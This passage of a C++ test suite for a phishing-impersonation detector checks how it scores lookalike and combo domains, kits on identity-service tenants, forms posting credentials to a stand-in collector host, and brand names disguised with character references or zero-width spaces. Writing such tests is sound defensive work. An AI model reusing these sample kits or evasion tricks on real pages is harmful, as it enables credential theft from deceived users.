        SpoofCase{"a Strava kit", {doc("<title>Iniciar sesi\u00f3n | Strava</title>", kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Strava"},
        SpoofCase{"Strava's own sign-in", {doc("<title>Iniciar sesi\u00f3n | Strava</title>", kPassword),
                                           "https://www.strava.com/login"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"a kit signing in with the Apple ID, in Spanish",
                  {doc("<title>Inicia sesi\u00f3n con el ID de Apple</title>", kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Apple"},
        SpoofCase{"a kit signing in with the Apple ID",
                  {doc("<title>Sign in with Apple ID</title>", kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Apple"},
        SpoofCase{"a shop's sign-in with Apple's buttons",
                  {doc("<title>Sign in \u00b7 Fernleaf</title>",
                       "<form action=\"/session\"><input type=\"password\" name=\"pw\"><button>Sign in with Apple"
                       "</button><button>Pay with Apple Pay</button></form>"),
                   "https://shop.fernleaf.io/login"},
                  {"credential_fields"}, {5}, 0, 12}),
    [](const auto& info) {
      std::string out;
      for (char ch : info.param.name) out += std::isalnum(static_cast<unsigned char>(ch)) ? ch : '_';
      return out;
    });

SpoofAssessment assess(const std::string& html, const std::string& url = "https://example.org/") {
  auto d = html::Document::parse(html);
  EXPECT_TRUE(d.has_value());
  return assess_impersonation(url, *d, "", "", 100);
}

// A brand's other own domains and a common word that is also a brand's name, beside the kits that use them.
INSTANTIATE_TEST_SUITE_P(
    OtherOwnDomainsAndCommonWords, Impersonation,
    ::testing::Values(
        // Genuine: a brand's blog and company sites, a bank's foreign branch, an identity service's EU tenant, a
        // site whose own booking page is its booking subdomain, a style sheet's test page with a demo field.
        SpoofCase{"GitHub's blog", {doc("<title>The GitHub Blog</title>", "<h1>The GitHub Blog</h1><p>Updates.</p>"),
                                    "https://github.blog/changelog/"},
                  {}, {}, 0, 0},
        SpoofCase{"Stack Overflow's blog", {doc("<title>Stack Overflow Blog</title>", "<h1>Stack Overflow Blog</h1>"),
                                            "https://stackoverflow.blog/2026/01/05/"},
                  {}, {}, 0, 0},
        SpoofCase{"Stack Overflow's company site sign-in",
                  {doc("<title>Log in - Stack Overflow for Teams</title>", kSignInForm), "https://stackoverflow.co/teams/login"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"ICICI Bank's UK site", {doc("<title>ICICI Bank UK: Login</title>", kSignInForm),
                                           "https://www.icicibank.co.uk/login"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"an Okta EU tenant's own sign-in",
                  {doc("<title>Harbour Freight - Sign In</title>", kSignInForm + "<p>Powered by Okta</p>"),
                   "https://harbourfreight.okta-emea.com/"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"a cafe's booking subdomain naming the cafe",
                  {doc("<title>Sign in to Harbour Booking</title>", "<h1>Harbour Booking</h1>" + kSignInForm),
                   "https://booking.harbourcafe.help/login"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"a style sheet's test page with a demo password field and the framework's icon",
                  {doc("<title>Forms - Harbour UI</title><link rel=\"icon\" href=\"https://harbour-ui.dev/favicon.ico\">",
                       "<h1>Forms</h1><form><input type=\"email\" placeholder=\"Email\"><input type=\"password\" "
                       "placeholder=\"Password\"><input type=\"text\" placeholder=\"Name\"><select><option>One</option>"
                       "</select><textarea></textarea><input type=\"checkbox\"><button>Submit</button></form>"),
                   "https://ui-tests.lindqvist.dev/forms.html"},
                  {"credential_fields"}, {5}, 0, 12},
        // Attacks: the brand's name on another domain or country code it does not hold, a kit on an EU tenant,
        // the brand named beside the common word, the word on an unrelated site, a copied sign-in's icon.
        SpoofCase{"GitHub's name under another generic domain",
                  {doc("<title>Sign in to GitHub</title>", kSignInForm), "https://github.support/login"},
                  {"lookalike_domain", "brand_mismatch", "credential_fields"}, {40, 25, 5}, 2, 95, "GitHub"},
        SpoofCase{"ICICI Bank's name under a country code it does not hold",
                  {doc("<title>ICICI Bank: Login</title>", kSignInForm), "https://www.icicibank.co.za/login"},
                  {"brand_mismatch", "lookalike_domain", "credential_fields"}, {25, 15, 5}, 2, 95, "ICICI Bank"},
        SpoofCase{"PayPal's name under Pakistan's code",
                  {doc("<title>PayPal: Log in</title>", kSignInForm), "https://www.paypal.pk/signin"},
                  {"brand_mismatch", "lookalike_domain", "credential_fields"}, {25, 15, 5}, 2, 95, "PayPal"},
        SpoofCase{"PayPal's name under Serbia's code",
                  {doc("<title>PayPal: Log in</title>", kSignInForm), "https://www.paypal.rs/signin"},
                  {"brand_mismatch", "lookalike_domain", "credential_fields"}, {25, 15, 5}, 2, 95, "PayPal"},
        SpoofCase{"a PayPal kit on an Okta EU tenant",
                  {doc("<title>Log in to your PayPal account</title>", kSignInForm),
                   "https://paypal-verify.okta-emea.com/login"},
                  {"brand_mismatch", "combo_domain", "risky_subdomain", "credential_fields"}, {25, 20, 10, 5}, 2, 95,
                  "PayPal"},
        SpoofCase{"Booking.com named on the cafe's booking subdomain",
                  {doc("<title>Booking.com: Sign in</title>", "<h1>Booking.com</h1>" + kSignInForm),
                   "https://booking.harbourcafe.help/login"},
                  {"brand_mismatch", "combo_domain", "credential_fields"}, {25, 20, 5}, 2, 95, "Booking.com"},
        SpoofCase{"Booking.com's mark above the password on the cafe's booking subdomain",
                  {doc("<title>Sign in to Harbour Booking</title>", "<img src=\"/img/booking.png\">" + kSignInForm),
                   "https://booking.harbourcafe.help/login"},
                  {"brand_mark", "combo_domain", "credential_fields"}, {25, 20, 5}, 2, 95, "Booking.com"},
        SpoofCase{"the booking word on a site that names itself otherwise",
                  {doc("<title>Sign in to your account</title>", kSignInForm), "https://booking.guest-verify.help/login"},
                  {"combo_domain", "risky_subdomain", "credential_fields"}, {20, 10, 5}, 1, 58, "Booking.com"},
        SpoofCase{"a copied account-details page showing another site's icon",
                  {doc("<title>Verify your account</title><link rel=\"icon\" href=\"https://static.line-apps.com/favicon.ico\">",
                       "<form action=\"/v\"><input type=\"email\" name=\"e\"><input type=\"password\" name=\"p\">"
                       "<input type=\"tel\" name=\"phone\"><input type=\"text\" name=\"full_name\"><button>Verify</button></form>"),
                   kKitUrl},
                  {"foreign_site_icon", "credential_fields"}, {15, 5}, 1, 55},
        SpoofCase{"a copied sign-in page showing another site's icon",
                  {doc("<title>Sign in</title><link rel=\"icon\" href=\"https://static.line-apps.com/favicon.ico\">",
                       kSignInForm),
                   kKitUrl},
                  {"foreign_site_icon", "credential_fields"}, {15, 5}, 1, 55}));

TEST(Impersonation, FieldClassesAndDetails) {
  SpoofAssessment s = assess(doc("", "<input placeholder=\"Enter OTP\"><input autocomplete=\"cc-number\">"
                                     "<textarea name=\"mnemonic\"></textarea><input type=\"PASSWORD\">"
                                     "<input type=checkbox name=password><input name=\"q\">"));
  EXPECT_EQ(s.password_fields, 1u);
  EXPECT_EQ(s.one_time_code_fields, 1u);
  EXPECT_EQ(s.card_fields, 1u);
  EXPECT_EQ(s.seed_fields, 1u);
  ASSERT_FALSE(s.signals.empty());
  const EvidenceItem& cred = s.signals.back();
  EXPECT_EQ(cred.id, "credential_fields");
  EXPECT_EQ(cred.label, "Asks for a password, one-time code, card details, wallet recovery phrase");
}

// A capture that had to leave part of a sign-in page out: held when the page also shows a brand on an address
// not the brand's own, marked otherwise; a whole capture and a page that asks for nothing are as before.
TEST(Impersonation, PartialSignInPage) {
  struct Case {
    const char* name;
    std::string html, url;
    bool partial;
    uint8_t level;
    bool has_signal;
  };
  const std::string pw = "<form><input type=password></form>";
  const Case cases[] = {
      {"brand, partial", doc("<title>Netflix</title>", pw), "https://watch-now.example/", true, 2, true},
      {"brand, whole", doc("<title>Netflix</title>", pw), "https://watch-now.example/", false, 1, false},
      {"no brand, partial", doc("<title>Club</title>", pw), "https://watch-now.example/", true, 0, true},
      {"no fields, partial", doc("<title>Netflix</title>", "<p>x</p>"), "https://watch-now.example/", true, 0, false},
      {"own domain, partial", doc("<title>Netflix</title>", pw), "https://www.netflix.com/login", true, 0, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    auto d = html::Document::parse(c.html);
    ASSERT_TRUE(d.has_value());
    SpoofAssessment s = assess_impersonation(c.url, *d, "", "", 100, c.partial);
    EXPECT_EQ(s.level, c.level);
    EXPECT_EQ(s.warn, c.level == 2);
    bool found = std::ranges::any_of(s.signals, [](const EvidenceItem& e) { return e.id == "partial_sign_in"; });
    EXPECT_EQ(found, c.has_signal);
  }
}

// A tenant of an identity service lies under the service's domain but is nobody's own page: a brand it
// claims is claimed on an unrelated address, whichever service hosts it; naming the service alone, or a
// page on the service's own listed hosts and on a brand's own domain, claims nothing.
TEST(Impersonation, ATenantIsNeverTheServicesOwnPage) {
  const std::string sign_in = doc("<title>PayPal: Log in to your account</title>",
                                  "<h1>Log in to PayPal</h1><form action=\"https://collect.example.net/s\">"
                                  "<input type=email><input type=password></form>");
  const std::string powered = doc("<title>Acme Corp sign-in</title>",
                                  "<h1>Sign in to Acme</h1><form><input type=email><input type=password></form>"
                                  "<p>Powered by Okta</p>");
  struct Case {
    const char* url;
    const std::string& html;
    // The same address with the service's domain put by one of no brand (empty: the page claims nothing).
    const char* unrelated;
  };
  const Case cases[] = {
      {"https://paypal-secure.okta.com/login", sign_in, "https://paypal-secure.example.org/login"},
      {"https://paypal-secure.oktapreview.com/login", sign_in, "https://paypal-secure.example.org/login"},
      {"https://login-7.us.auth0.com/u/login", sign_in, "https://login-7.us.example.org/u/login"},
      {"https://login-7.okta.com/u/login", sign_in, "https://login-7.example.org/u/login"},
      {"https://acme.okta.com/login", powered, ""},
      {"https://www.paypal.com/signin", sign_in, ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.url);
    SpoofAssessment s = assess(c.html, c.url);
    if (*c.unrelated) {
      const SpoofAssessment unrelated = assess(c.html, c.unrelated);
      ASSERT_GT(unrelated.level, 0);
      EXPECT_EQ(s.brand, "PayPal");
      EXPECT_EQ(s.level, unrelated.level);
      EXPECT_EQ(+s.score, +unrelated.score);
      EXPECT_EQ(s.warn, unrelated.warn);
    } else {
      EXPECT_EQ(s.level, 0);
      EXPECT_FALSE(s.warn);
    }
  }
  EXPECT_EQ(analyze_spoof_host("https://paypal-secure.okta.com/").official_brand, nullptr);
  ASSERT_NE(analyze_spoof_host("https://paypal-secure.okta.com/").tenant_of, nullptr);
  ASSERT_NE(analyze_spoof_host("https://okta.com/").official_brand, nullptr);
}

// A brand page whose form is drawn on a canvas says that its form could not be read, and counts nothing
// for it; a canvas without a brand, or beside a readable field, says nothing.
TEST(Impersonation, FormDrawnOnACanvas) {
  auto has = [](const SpoofAssessment& s) {
    return std::ranges::any_of(s.signals, [](const EvidenceItem& e) { return e.id == "unreadable_form" && e.weight == 0; });
  };
  const std::string url = "https://watch-now.example/";
  SpoofAssessment drawn = assess(doc("<title>Netflix</title>", "<canvas width=400 height=300></canvas>"), url);
  EXPECT_TRUE(has(drawn));
  EXPECT_EQ(drawn.level, 0);
  EXPECT_EQ(drawn.score, 18);  // "brand_mismatch" alone
  EXPECT_FALSE(has(assess(doc("<title>Club</title>", "<canvas></canvas>"), url)));
  EXPECT_FALSE(has(assess(doc("<title>Netflix</title>", "<canvas></canvas><form><input type=password></form>"), url)));
}

// A sign-in page whose brand is only a picture: the alt text or file name of the image above its password
// field, a logo drawn as a background, or its icon's file name or address names the brand. On an address
// that carries the brand's name that is a warning; on any other address not the brand's, a possible one.
// Pictures that are not the page's own mark, and pages that ask for no password, count nothing.
TEST(Impersonation, BrandShownOnlyAsAPicture) {
  struct Case {
    const char* what;
    std::string head, before_form;
    uint8_t level;  // on an address that carries the PayPal name
    const char* signal = "brand_mark";
  };
  const Case cases[] = {
      {"alt text", "", "<header><img src=\"/a/mark.png\" alt=\"PayPal\"></header>", 2},
      {"file name", "", "<div class=\"top\"><img src=\"/static/img/PayPal.svg?v=3\"></div>", 2},
      {"logo linking home", "", "<a href=\"/\"><img src=\"/img/paypal.png\"></a>", 2},
      {"background logo", "", "<div class=\"brand-logo\" style=\"background-image: url('/img/paypal_2024.png')\"></div>", 2},
      {"icon file", "<link rel=\"icon\" href=\"/img/paypal.ico\">", "", 2},
      {"ordinary brand of its own", "", "<header><img src=\"/img/harbour-club.png\" alt=\"Harbour Club\"></header>", 1, ""},
      {"sign-in-with link", "", "<a href=\"/auth/paypal\"><img src=\"/img/paypal.png\" alt=\"PayPal\"></a>", 1, ""},
      {"sign-in-with words", "", "<p><img src=\"/img/mark.png\" alt=\"Continue with PayPal\"></p>", 1, ""},
      {"row of icons", "", "<p><img alt=\"PayPal\"><img alt=\"Visa\"></p>", 1, ""},
      {"payment badge", "", "<div class=\"payment-methods\"><img src=\"/img/paypal.png\"></div>", 1, ""},
      {"in a figure", "", "<figure><img src=\"/img/paypal.png\"></figure>", 1, ""},
  };
  const std::string form = "<form><input name=\"email\"><input type=\"password\"></form>";
  auto mark_of = [](const SpoofAssessment& s) {
    for (const EvidenceItem& e : s.signals)
      if (e.id == "brand_mark" || e.id == "brand_mismatch") return std::string(e.id);
    return std::string();
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    SpoofAssessment combo = assess(doc(c.head, c.before_form + form), "https://paypal-review.example/");
    EXPECT_EQ(mark_of(combo), c.signal);
    EXPECT_EQ(combo.level, c.level);
    EXPECT_EQ(combo.warn, c.level == 2);
    EXPECT_EQ(combo.brand, "PayPal");  // the address's own when no picture names it
    // Elsewhere a picture's brand is a possible impersonation; without one the page is an ordinary sign-in.
    SpoofAssessment plain = assess(doc(c.head, c.before_form + form), "https://watch-now.example/");
    EXPECT_EQ(mark_of(plain), c.signal);
    EXPECT_EQ(plain.level, *c.signal ? 1 : 0);
    EXPECT_EQ(plain.score, *c.signal ? 55 : 12);
    EXPECT_EQ(plain.brand, *c.signal ? std::optional<std::string>("PayPal") : std::nullopt);
    // The same picture below the form, or on a page that asks for no password, or on the brand's own
    // address, names nothing.
    if (c.head.empty()) {
      EXPECT_EQ(mark_of(assess(doc("", form + c.before_form), "https://watch-now.example/")), "");
    }
    EXPECT_EQ(mark_of(assess(doc(c.head, c.before_form + "<form><input name=\"email\"></form>"), "https://watch-now.example/")),
              std::string(c.signal) == "brand_mismatch" ? "brand_mismatch" : "");
    EXPECT_EQ(mark_of(assess(doc(c.head, c.before_form + form), "https://www.paypal.com/signin")), "");
  }
}

// The words of a form of one field are read while its text is short: at the limit it is a sign-in step, one
// byte over it a form around a page.
TEST(Impersonation, OneFieldFormTextLimit) {
  auto page = [](std::size_t pad) {
    return doc("", "<form><p>" + std::string(pad, 'x') + " send code</p><input name=\"q\"></form>");
  };
  EXPECT_EQ(assess(page(kMaxFormTextBytes - 10)).one_time_code_fields, 1u);
  EXPECT_EQ(assess(page(kMaxFormTextBytes - 9)).one_time_code_fields, 0u);
}

TEST(Impersonation, SensitiveFormsPostingElsewhere) {
  const std::string pw = "<input type=password>";
  SpoofAssessment s = assess(doc("", "<form action=\"/login\">" + pw + "</form>"
                                     "<form action=\"https://auth.shop.example.org/x\">" + pw + "</form>"
                                     "<form action=\"https://Collect.Example.NET/a\">" + pw + "</form>"
                                     "<form action=\"https://collect.example.net/b\"><input autocomplete=cc-exp></form>"
                                     "<form action=\"https://other.example.com/\"><input name=q></form>"),
                             "https://www.shop.example.org/");
  EXPECT_EQ(s.cross_origin_forms, 1u);
  ASSERT_EQ(s.signals.front().id, "cross_origin_form");
  EXPECT_EQ(s.signals.front().detail, "collect.example.net");
}

// The lookalike and combo examples of the host analysis.
TEST(SpoofHost, LookalikeAndComboExamples) {
  struct Case {
    std::string url;
    std::optional<LookalikeKind> lookalike;
    std::optional<ComboPlace> combo;
    std::vector<std::string_view> risky;
    std::string brand = "paypal";
  };
  const Case cases[] = {
      // A digit for a letter: UTS #39 maps "1" to "l", so the skeletons agree before the letter distance is
      // looked at.
      {"https://paypa1.com/", LookalikeKind::lookalike_characters, std::nullopt, {}},
      {"https://paypall.com/", LookalikeKind::one_letter_off, std::nullopt, {}},
      {"https://paypl.com/", LookalikeKind::one_letter_off, std::nullopt, {}},
      // A country code under which PayPal holds no name (paypal.fr is its own).
      {"https://paypal.tk/", LookalikeKind::country_domain, std::nullopt, {}},
      {"https://paypal.shop./", LookalikeKind::other_domain, std::nullopt, {}},
      {"https://xn--pypal-4ve.com/", LookalikeKind::lookalike_characters, std::nullopt, {}},  // Cyrillic a
      {"https://paypal-secure.com/", std::nullopt, ComboPlace::in_domain_name, {"secure"}},
      {"https://securepaypal.com/", std::nullopt, ComboPlace::in_domain_name, {}},
      {"https://paypal-login.netlify.app/", std::nullopt, ComboPlace::in_domain_name, {"login"}},
      {"https://paypal.login-check.com/", std::nullopt, ComboPlace::in_subdomain, {"login"}},
      {"https://hsbc.secure-bank.com/", std::nullopt, ComboPlace::in_subdomain, {"secure"}, "hsbc"},
      {"https://hsbcsecure.com/", std::nullopt, std::nullopt, {}},  // a token under 5 bytes stays out of names
      {"https://oktaa.com/", std::nullopt, std::nullopt, {}},      // "okta" is too short to be one letter off
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.url);
    SpoofHost h = analyze_spoof_host(c.url);
    EXPECT_EQ(h.official_brand, nullptr);
    ASSERT_EQ(h.lookalike.has_value(), c.lookalike.has_value());
    if (c.lookalike) {
      EXPECT_EQ(h.lookalike->kind, *c.lookalike);
      EXPECT_EQ(h.lookalike->brand->key, c.brand);
    }
    ASSERT_EQ(h.combo.has_value(), c.combo.has_value());
    if (c.combo) {
      EXPECT_EQ(h.combo->place, *c.combo);
      EXPECT_EQ(h.combo->brand->key, c.brand);
    }
    EXPECT_EQ(h.risky_words, c.risky);
  }
  SpoofHost cyrillic = analyze_spoof_host("https://xn--pypal-4ve.com/");
  EXPECT_EQ(cyrillic.display_host, "p\u0430ypal.com");
  SpoofHost free = analyze_spoof_host("https://paypal-login.netlify.app/");
  EXPECT_EQ(free.free_hosting_suffix, ".netlify.app");
  EXPECT_EQ(free.registrable_domain, "paypal-login.netlify.app");
}

TEST(SpoofHost, OwnDomainsSingleLabelsAndBuilders) {
  // Any subdomain of an own domain silences the lookalike, combo and risky-word checks.
  SpoofHost own = analyze_spoof_host("https://secure-login.paypal.com./x");
  ASSERT_NE(own.official_brand, nullptr);
  EXPECT_EQ(own.official_brand->key, "paypal");
  EXPECT_FALSE(own.lookalike || own.combo);
  EXPECT_TRUE(own.risky_words.empty());
  SpoofHost single = analyze_spoof_host("http://paypal/");
  EXPECT_FALSE(single.lookalike || single.combo || single.registrable_domain);
  SpoofHost builder = analyze_spoof_host("https://paypal-login.lovable.app/");
  EXPECT_EQ(builder.builder, "Lovable");
  EXPECT_EQ(analyze_spoof_host("not a url").host, "");
}

TEST(SpoofHost, OptimalStringAlignment) {
  EXPECT_EQ(osa_distance("paypal", "paypla"), 1u);  // one transposition
  EXPECT_EQ(osa_distance("ca", "abc"), 3u);         // no substring edited twice
  EXPECT_EQ(osa_distance("", "abc"), 3u);
  EXPECT_EQ(osa_distance("p\u0430ypal", "paypal"), 1u);  // scalar values, not bytes
}

// An own domain silences every address check, so no brand may own a domain under which users publish
// their own pages: no free-hosting or builder-hosting suffix, no user-content or storage domain.
TEST(BrandData, OwnDomainsNeverCoverUserContent) {
  std::vector<std::string> shared;
  for (std::string_view s : free_hosting_suffixes()) shared.emplace_back(s.substr(1));
  for (const BuilderHostRow& r : builder_host_rows()) shared.emplace_back(r.suffix.substr(1));
  for (std::string_view s : shared_host_suffixes()) shared.emplace_back(s.substr(s.starts_with('.') ? 1 : 0));
  for (const char* s : {"googleusercontent.com", "googleapis.com", "blogspot.com", "appspot.com",
                        "dropboxusercontent.com", "myshopify.com", "amazonaws.com", "sharepoint.com",
                        "windows.net", "azureedge.net", "cloudfront.net", "github.io", "githubusercontent.com",
                        "gitlab.io", "wixsite.com", "sites.google.com", "forms.gle", "docs.google.com",
                        "translate.goog", "1drv.ms", "onedrive.live.com", "storage.googleapis.com"}) {
    if (std::string_view(s) != "sites.google.com" && std::string_view(s) != "docs.google.com" &&
        std::string_view(s) != "onedrive.live.com")
      shared.emplace_back(s);
  }
  for (const BrandRecord& b : brand_table()) {
    for (std::string_view d : b.domains) {
      for (const std::string& s : shared) {
        SCOPED_TRACE(std::string(b.key) + " " + std::string(d) + " " + s);
        EXPECT_NE(d, s);
        EXPECT_FALSE(s.ends_with("." + std::string(d)));  // a shared domain under an own domain
        EXPECT_FALSE(std::string(d).ends_with("." + s));  // an own domain under a shared one
      }
      EXPECT_EQ(official_brand_for_host(std::string(d)) != nullptr, true);
      EXPECT_FALSE(free_hosting_suffix_for_host(d).has_value()) << d;
    }
  }
}

TEST(BrandData, TableShape) {
  const auto brands = brand_table();
  ASSERT_EQ(brands.size(), 81u + kWorldBrands);
  const std::size_t domain_counts[] = {20, 14, 5, 4, 26, 3, 6, 2, 3, 3, 4, 2, 1, 4, 3, 2, 2, 4, 2, 1, 1, 1, 3, 3,
                                       4,  1,  2, 2, 14, 2, 3, 1, 6, 2, 3, 3, 2, 1, 2, 1, 1, 1, 1, 2, 1, 1, 3, 3,
                                       2,  3,  1, 1, 2, 4, 3, 5, 1, 1, 3, 2, 4, 1, 1, 2, 2, 3, 3, 1, 3, 1, 1,
                                       4,  4,  3, 8, 3, 7, 3, 4, 3, 5};
  std::set<std::string_view> keys;
  for (std::size_t i = 0; i < brands.size(); ++i) {
    SCOPED_TRACE(brands[i].key);
    // The first 81 rows stay as they were, in their order: ties between brands depend on it.
    if (i < std::size(domain_counts)) {
      EXPECT_EQ(brands[i].domains.size(), domain_counts[i]);
    }
    EXPECT_TRUE(keys.insert(brands[i].key).second);
    EXPECT_FALSE(brands[i].words.empty());
    EXPECT_FALSE(brands[i].host_tokens.empty());
    for (std::string_view d : brands[i].domains) EXPECT_EQ(std::count(d.begin(), d.end(), '.') >= 1, true) << d;
  }
  EXPECT_EQ(brands[24].domains[1], "aol.com");  // Yahoo also owns AOL's main domain
  EXPECT_EQ(brands[80].key, "mercadolibre");
  EXPECT_EQ(brands[81].key, "pnc");
  EXPECT_EQ(free_hosting_suffixes().size(), 47u);
  EXPECT_EQ(risky_host_words().size(), 36u);
  std::set<std::string_view> suffixes(free_hosting_suffixes().begin(), free_hosting_suffixes().end());
  EXPECT_EQ(suffixes.size(), 47u);
  for (std::string_view s : free_hosting_suffixes()) EXPECT_TRUE(s.starts_with('.')) << s;
  EXPECT_EQ(run_dialog_phrases()[7], "\xE2\x8A\x9E win");
}

// Every row the table gained after its first 81 keeps to the rules that make a row safe to add: a key of its
// own, own domains that are registrable domains no other brand claims, claim words that no other brand's
// words contain or are contained in (which would move ties between old rows), and host tokens that no other
// brand shares or comes within one letter of.
TEST(BrandData, AddedRowsKeepToTheTableRules) {
  const auto brands = brand_table();
  std::set<std::string_view> keys;
  for (const BrandRecord& b : brands) EXPECT_TRUE(keys.insert(b.key).second) << b.key;
  auto dotted_under = [](std::string_view a, std::string_view b) {  // a is b or a sub-domain of it
    return a == b || (a.size() > b.size() && a.ends_with(b) && a[a.size() - b.size() - 1] == '.');
  };
  for (std::size_t i = 81; i < brands.size(); ++i) {
    const BrandRecord& b = brands[i];
    SCOPED_TRACE(b.key);
    EXPECT_FALSE(b.name.empty());
    ASSERT_FALSE(b.domains.empty());
    ASSERT_FALSE(b.words.empty());
    ASSERT_FALSE(b.host_tokens.empty());
    for (std::string_view d : b.domains) {
      SCOPED_TRACE(d);
      EXPECT_EQ(text::ascii_lower(d), d);
      EXPECT_EQ(url::registrable_domain(d).value_or(""), d);
      ASSERT_NE(official_brand_for_host(d), nullptr);
      EXPECT_EQ(official_brand_for_host(d)->key, b.key);  // no earlier row covers it
      for (std::size_t j = 0; j < brands.size(); ++j) {
        if (j == i) continue;
        for (std::string_view other : brands[j].domains)
          EXPECT_FALSE(dotted_under(d, other) || dotted_under(other, d)) << brands[j].key << " " << other;
      }
    }
    for (std::string_view w : b.words) {
      SCOPED_TRACE(w);
      EXPECT_EQ(text::to_lower_full(w), w);
      EXPECT_EQ(count_brand_mentions(w, w), 1u);  // a claim of its own can be made with it
      for (std::size_t j = 0; j < brands.size(); ++j) {
        if (j == i) continue;
        for (std::string_view other : brands[j].words) {
          EXPECT_EQ(count_brand_mentions(other, w), 0u) << brands[j].key << " " << other;
          EXPECT_EQ(count_brand_mentions(w, other), 0u) << brands[j].key << " " << other;
        }
      }
    }
    for (std::string_view t : b.host_tokens) {
      SCOPED_TRACE(t);
      EXPECT_GE(t.size(), 3u);
      EXPECT_TRUE(std::all_of(t.begin(), t.end(), [](char c) { return (c >= 'a' && c <= 'z') || (c >= '0' && c <= '9'); }));
      const std::string skeleton = text::confusable_skeleton(t);
      for (std::size_t j = 0; j < brands.size(); ++j) {
        if (j == i) continue;
        for (std::string_view other : brands[j].host_tokens) {
          EXPECT_NE(t, other) << brands[j].key;
          EXPECT_NE(skeleton, text::confusable_skeleton(other)) << brands[j].key << " " << other;
          if (t.size() >= 6 && other.size() >= 6) {
            EXPECT_GT(osa_distance(t, other), 1u) << brands[j].key << " " << other;
          }
        }
      }
    }
  }
}

html::Document parse(const std::string& html) {
  auto d = html::Document::parse(html);
  EXPECT_TRUE(d.has_value());
  return std::move(*d);
}

std::string claimed(const std::string& html, std::string_view site = "example.org",
                    const std::vector<RenderedText>& rendered = {}) {
  html::Document d = parse(html);
  const BrandRecord* b = claimed_brand(d, site, rendered);
  return b ? std::string(b->key) : "";
}

TEST(BrandClaims, MentionsAndChoice) {
  EXPECT_EQ(count_brand_mentions("sign in with google\n", "google"), 0u);
  EXPECT_EQ(count_brand_mentions("forthwith google\n", "google"), 0u);  // no word boundary of its own
  EXPECT_EQ(count_brand_mentions("pay via\u00a0 paypal", "paypal"), 0u);
  EXPECT_EQ(count_brand_mentions("logga in med bankid", "bankid"), 0u);
  EXPECT_EQ(count_brand_mentions("anmelden mit google", "google"), 0u);
  EXPECT_EQ(count_brand_mentions("quiz google", "google"), 1u);  // "z" only as a word of its own
  EXPECT_EQ(count_brand_mentions("paypalobjects mypaypal", "paypal"), 0u);
  EXPECT_EQ(count_brand_mentions("paypal. paypal!", "paypal"), 2u);
  EXPECT_EQ(claimed(doc("<title>Sign in with Google</title>", "")), "");
  EXPECT_EQ(claimed(doc("<title>Google Account</title>", "")), "google");
  EXPECT_EQ(claimed(doc("<title>Microsoft and Yahoo</title>", "")), "yahoo");  // tie: the later row
  EXPECT_EQ(claimed(doc("", "<form>PayPal <b>PayPal</b></form>")), "paypal");  // form text twice
  EXPECT_EQ(claimed(doc("", "<form>PayPal</form>")), "");                    // once is not enough
  EXPECT_EQ(claimed(doc("", "<h1>Netflix <svg><title>PayPal</title></svg></h1>")), "netflix");
  EXPECT_EQ(claimed(doc("<meta property=\"og:site_name\" content=\"Dropbox\">", "")), "dropbox");
  EXPECT_EQ(claimed(doc("<title>Booking</title>", "")), "");  // the word is the domain-style name
}

TEST(BrandClaims, WordmarksWrittenAsText) {
  auto header = [](std::size_t pad, std::string_view tag = "header") {
    return doc("", "<" + std::string(tag) + "><b class=\"logo\">" + std::string(pad, 'x') + " linkedin</b></" +
                       std::string(tag) + ">");
  };
  EXPECT_EQ(claimed(header(kMaxTextLogoBytes - 9)), "linkedin");  // 40 bytes: a wordmark
  EXPECT_EQ(claimed(header(kMaxTextLogoBytes - 8)), "");          // 41 bytes: a slogan
  EXPECT_EQ(claimed(header(0, "nav")), "linkedin");
  EXPECT_EQ(claimed(doc("", "<div><b class=\"logo\">linkedin</b></div>")), "");  // outside header and nav
  EXPECT_EQ(claimed(doc("", "<nav><a class=\"logo\" href=\"https://www.linkedin.com/\">linkedin</a></nav>")),
            "");  // linked away: a partner's mark
}

TEST(BrandClaims, Logos) {
  // A partner strip links away; a logo linking home counts.
  EXPECT_EQ(claimed(doc("", "<a href=\"https://www.paypal.com/\"><img class=\"logo\" alt=\"PayPal\"></a>")), "");
  EXPECT_EQ(claimed(doc("", "<a href=\"https://shop.example.org/\"><img class=\"logo\" alt=\"PayPal\"></a>")),
            "paypal");
  EXPECT_EQ(claimed(doc("", "<a href=\"/\"><img src=\"/img/logo.svg\" alt=\"PayPal\"></a>")), "paypal");
  // Payment badges are no claims.
  EXPECT_EQ(claimed(doc("", "<div class=\"payment-icons\"><span><img src=\"/paypal-logo.png\" alt=\"PayPal\"></span></div>")),
            "");
  EXPECT_EQ(claimed(doc("", "<svg id=\"pi-paypal\" class=\"logo\"><title>PayPal</title></svg>")), "");
  // Three logos: only those in a header, nav or form count.
  const std::string three = "<header><img class=\"logo\" alt=\"Netflix\"></header><img class=\"logo\" alt=\"PayPal\">"
                            "<img class=\"logo\" alt=\"PayPal\">";
  EXPECT_EQ(claimed(doc("", three)), "netflix");
  EXPECT_EQ(claimed(doc("", "<img class=\"logo\" alt=\"PayPal\"><div class=\"site-logo\"><img alt=\"PayPal\"></div>")),
            "paypal");
}

// A brand name counts however the page wrote it: character references, invisible characters between its
// letters, look-alike letters of other scripts, fullwidth and mathematical letters, a name spelled letter by
// letter, a title set by a script with escapes. An icon's file name is no claim in words: beside a password
// it is the page's mark (BrandShownOnlyAsAPicture).
TEST(BrandClaims, NamesHoweverTheTextIsEncoded) {
  struct Case {
    const char* what;
    std::string head, body, brand;
  };
  const Case cases[] = {
      {"decimal references", "<title>&#70;&#97;&#99;&#101;&#98;&#111;&#111;&#107;</title>", "", "meta"},
      {"hexadecimal references", "<title>&#x49;&#x6e;&#x73;&#x74;&#x61;&#x67;&#x72;&#x61;&#x6d;</title>", "",
       "instagram"},
      {"a zero-width space", "<title>Face&#8203;book</title>", "", "meta"},
